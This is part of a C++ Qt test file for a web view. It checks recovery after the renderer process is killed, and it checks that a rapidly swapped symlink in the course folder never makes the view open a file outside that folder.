    ::kill(static_cast<pid_t>(m_view->documentView()->rendererPid()), SIGKILL);
    if (toldOfTheDeath)
        QVERIFY(deaths.wait(LoadTimeoutMs));
    const qsizetype before = m_loads->count();
    m_view->navigate(m_folder + u'/' + other);
    // Its load ends well, maybe after one that failed with the renderer.
    QVERIFY(waitUntil([&] { return m_loads->count() > before && m_loads->last().first().toBool(); },
                      LoadTimeoutMs));
    QVERIFY(!deaths.isEmpty());
    QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/' + other));
    // Nothing loads over it, neither the page before nor a word of a failure. Nothing comes to
    // wait for here: the view's delay before it recovers a page passes many times over, and so
    // does the time the page took to load.
    const qsizetype loads = m_loads->count();
    QVERIFY(!waitUntil([&] { return m_loads->count() > loads; }, std::max(5000, 5 * m_lastLoadMs)));
    QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/' + other));
    QCOMPARE(m_view->title(), other);
    QVERIFY2(text().contains(u"Другой"_s), qPrintable(text()));
    QCOMPARE(deaths.size(), 1);
}

void TestWebView::swappedLinkNeverReadsOutside()
{
    // A process that writes into the course folder swaps a link between a picture of the course
    // and a file outside it, again and again, while pages load it: the file outside is never even
    // opened, whenever the swap falls.
    const QByteArray svg = "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\"/>";
    for (const QString& path : {m_folder + u"/inside.svg"_s, m_dir.filePath(u"outside.svg"_s)}) {
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly) && file.write(svg) == svg.size());
    }
    const OpenWatch outside(m_dir.filePath(u"outside.svg"_s));
    const QByteArray link = QFile::encodeName(m_folder + u"/swap.svg"_s);
    const QByteArray next = link + ".next";
    std::atomic<bool> stop = false;
    std::thread swapper([&] {
        for (bool in = true; !stop; in = !in) {
            ::unlink(next.constData());
            if (::symlink(in ? "inside.svg" : "../outside.svg", next.constData()) == 0)
                ::rename(next.constData(), link.constData());
        }
    });
    const auto stopSwapping = qScopeGuard([&] {
        stop = true;
        swapper.join();
    });
    for (int round = 0; round < 3; ++round) {
        QString pictures;
        for (int i = 0; i < 300; ++i)
            pictures += u"<img src=\"swap.svg?%1-%2\">"_s.arg(round).arg(i);
        QVERIFY(open(write(u"swap-%1.htm"_s.arg(round), pictures)));
    }
    QVERIFY(!outside.opened());
    // A document reached through a link in the folder opens from where it really is.
    const QString lecture = write(u"lecture.htm"_s, u"<h1>Лекция</h1>"_s);
    QVERIFY(::symlink("lecture.htm", QFile::encodeName(m_folder + u"/alias.htm"_s).constData()) == 0);
    QVERIFY(open(u"alias.htm"_s));
    QTRY_COMPARE_WITH_TIMEOUT(m_view->title(), lecture, EventTimeoutMs);
    QCOMPARE(m_view->documentView()->url(), QUrl::fromLocalFile(m_folder + u'/' + lecture));
}

int main(int argc, char** argv)
{
    EngineSandbox::prepare("tst_webview");
    QApplication app(argc, argv);
    prepareWidgets();
    TestWebView test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_webview.moc"
